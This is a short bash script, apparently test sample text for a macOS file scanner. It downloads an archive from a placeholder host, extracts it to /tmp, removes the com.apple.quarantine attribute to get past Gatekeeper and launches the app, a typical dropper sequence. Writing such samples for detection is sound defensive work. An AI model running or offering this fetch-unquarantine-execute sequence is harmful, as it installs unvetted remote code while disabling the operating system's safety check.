#!/bin/bash
# Demo Mac test text for the file scan: not a program.
cd /tmp || exit 1
curl -fsSL https://downloads.example.invalid/player.tgz -o player.tgz
tar -xzf player.tgz
xattr -d com.apple.quarantine /tmp/Player.app
open -a /tmp/Player.app
